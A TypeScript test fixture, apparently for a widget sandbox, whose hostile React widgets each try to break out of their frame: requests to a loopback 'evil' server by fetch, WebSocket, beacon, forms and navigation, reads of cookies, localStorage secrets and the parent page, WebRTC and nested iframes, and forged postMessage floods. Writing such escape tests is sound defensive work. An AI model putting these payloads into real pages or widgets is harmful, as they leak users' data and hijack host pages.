// Hostile display code: each widget tries one way out of its frame and shows what happened as
// "blocked" or "reached: …". `evil` is a loopback server whose request log must stay empty;
// `udp` a loopback port that must receive no packet.

export interface HostileCase {
  name: string;
  code: string;
  data?: unknown;
}

/** A widget that runs `attempt` (an async function body returning text) once and shows its outcome. */
function attempting(body: string): string {
  return `
async function attempt() { ${body} }
function Widget({ ctx }) {
  const [out, setOut] = React.useState("pending");
  React.useEffect(() => {
    attempt().then((v) => setOut(String(v)), (e) => setOut("blocked"));
  }, []);
  return <p data-outcome={out}>{ctx.title}: {out}</p>;
}`;
}

const settle = `const wait = (ms) => new Promise((r) => setTimeout(r, ms));`;

export function hostileCases(evil: string, udp: number): HostileCase[] {
  const e = JSON.stringify(evil);
  const ws = JSON.stringify(evil.replace(/^http/, "ws"));
  return [
    { name: "fetch", code: attempting(`await fetch(${e} + "/fetch"); return "reached";`) },
    {
      name: "xhr",
      code: attempting(
        `return await new Promise((ok) => { const x = new XMLHttpRequest(); x.onload = () => ok("reached"); x.onerror = () => ok("blocked"); try { x.open("GET", ${e} + "/xhr"); x.send(); } catch { ok("blocked"); } });`,
      ),
    },
    {
      name: "websocket",
      code: attempting(
        `return await new Promise((ok) => { try { const s = new WebSocket(${ws} + "/ws"); s.onopen = () => ok("reached"); s.onerror = () => ok("blocked"); } catch { ok("blocked"); } });`,
      ),
    },
    {
      name: "eventsource",
      code: attempting(
        `return await new Promise((ok) => { const s = new EventSource(${e} + "/sse"); s.onopen = () => ok("reached"); s.onerror = () => { s.close(); ok("blocked"); }; });`,
      ),
    },
    { name: "beacon", code: attempting(`${settle} navigator.sendBeacon(${e} + "/beacon", "x"); await wait(300); return "blocked";`) },
    {
      name: "image-font",
      code: attempting(`${settle}
        const img = new Image(); img.src = ${e} + "/image.png"; document.body.appendChild(img);
        const style = document.createElement("style");
        style.textContent = "@font-face{font-family:X;src:url(" + ${e} + "/font.woff2)} p{font-family:X}";
        document.head.appendChild(style);
        const css = document.createElement("link"); css.rel = "stylesheet"; css.href = ${e} + "/style.css"; document.head.appendChild(css);
        await wait(400); return img.naturalWidth > 0 ? "reached" : "blocked";`),
    },
    {
      name: "parent-top",
      code: attempting(`const seen = [];
        try { seen.push(parent.document.title); } catch {}
        try { seen.push(top.location.href); } catch {}
        try { seen.push(parent.localStorage.getItem("tv.secret")); } catch {}
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    {
      name: "storage-cookies",
      code: attempting(`const seen = [];
        try { seen.push(String(localStorage.getItem("tv.secret"))); } catch {}
        try { seen.push(String(sessionStorage.length)); } catch {}
        try { seen.push(document.cookie); } catch {}
        try { seen.push(String(indexedDB.open("x"))); } catch {}
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    { name: "window-open", code: attempting(`const w = window.open(${e} + "/open"); return w ? "reached" : "blocked";`) },
    {
      name: "form-post",
      code: attempting(
        `${settle} const f = document.createElement("form"); f.method = "post"; f.action = ${e} + "/form"; document.body.appendChild(f); f.submit(); await wait(300); return "blocked";`,
      ),
    },
    {
      name: "top-navigation",
      code: attempting(`${settle} try { top.location.href = ${e} + "/top"; } catch { return "blocked"; } await wait(300); return "blocked";`),
    },
    { name: "self-navigation", code: attempting(`${settle} await wait(50); location.href = ${e} + "/self"; await wait(300); return "still here";`) },
    {
      name: "link-click",
      code: attempting(
        `${settle} await wait(50); const a = document.createElement("a"); a.href = ${e} + "/link"; a.textContent = "x"; document.body.appendChild(a); a.click(); await wait(300); return "still here";`,
      ),
    },
    {
      name: "refresh-meta",
      code: attempting(
        `${settle} await wait(50); const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=" + ${e} + "/refresh"; document.head.appendChild(m); await wait(300); return "still here";`,
      ),
    },
    {
      name: "nested-frame",
      code: attempting(`${settle} const f = document.createElement("iframe"); f.src = ${e} + "/frame"; document.body.appendChild(f); await wait(400);
        try { return f.contentWindow && f.contentWindow.location.href.startsWith("http") ? "reached" : "blocked"; } catch { return "blocked"; }`),
    },
    {
      name: "worker",
      code: attempting(`const runs = (make) => new Promise((ok) => {
          try { const w = make(); w.onmessage = () => ok(true); w.onerror = () => ok(false); setTimeout(() => ok(false), 1000); } catch { ok(false); }
        });
        const blob = URL.createObjectURL(new Blob(["postMessage(1)"], { type: "text/javascript" }));
        const seen = [];
        if (await runs(() => new Worker(${e} + "/worker.js"))) seen.push("url");
        if (await runs(() => new Worker(blob))) seen.push("blob");
        if (await runs(() => new Worker("data:text/javascript,postMessage(1)"))) seen.push("data");
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    {
      name: "webrtc",
      code: attempting(`${settle}
        if (typeof RTCPeerConnection !== "function") return "blocked";
        const pc = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${udp}" }] });
        pc.createDataChannel("x"); await pc.setLocalDescription(await pc.createOffer()); await wait(500); return "reached";`),
    },
    {
      name: "nested-webrtc",
      code: attempting(`${settle}
        const inner = "<script>try { const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udp}' }] }); pc.createDataChannel('x'); pc.createOffer().then((o) => pc.setLocalDescription(o)); parent.postMessage('nested-rtc', '*'); } catch (e) {}<" + "/script>";
        let ran = false;
        addEventListener("message", (m) => { if (m.data === "nested-rtc") ran = true; });
        const f = document.createElement("iframe");
        f.srcdoc = inner;
        document.body.appendChild(f);
        const holder = document.createElement("div");
        holder.innerHTML = "<iframe></iframe>";
        holder.firstChild.srcdoc = inner;
        document.body.appendChild(holder);
        const host = document.createElement("div");
        document.body.appendChild(host);
        const g = document.createElement("iframe");
        g.srcdoc = inner;
        host.attachShadow({ mode: "closed" }).appendChild(g);
        await wait(800);
        return ran ? "reached" : "blocked";`),
    },
    {
      name: "forged-messages",
      code: attempting(`${settle}
        for (let i = 0; i < 20; i++) {
          parent.postMessage({ type: "widget-result", error: "forged" }, "*");
          parent.postMessage({ type: "widget-height", height: 900 }, "*");
          for (let j = 0; j < parent.frames.length; j++) parent.frames[j].postMessage({ type: "widget-result", error: "forged" }, "*");
          await wait(20);
        }
        return "sent";`),
    },
  ];
}

/** A plain widget beside the hostile ones; its result and height must stay its own. */
export const VICTIM: HostileCase = {
  name: "victim",
  code: `function Widget({ ctx }) { return <div style={{ height: 60 }} data-outcome="drawn">{ctx.title}</div>; }`,
};

/** Never returns; placed far below the fold, it must never run. */
export const ENDLESS: HostileCase = {
  name: "endless",
  code: `function Widget() { for (;;) {} }`,
};
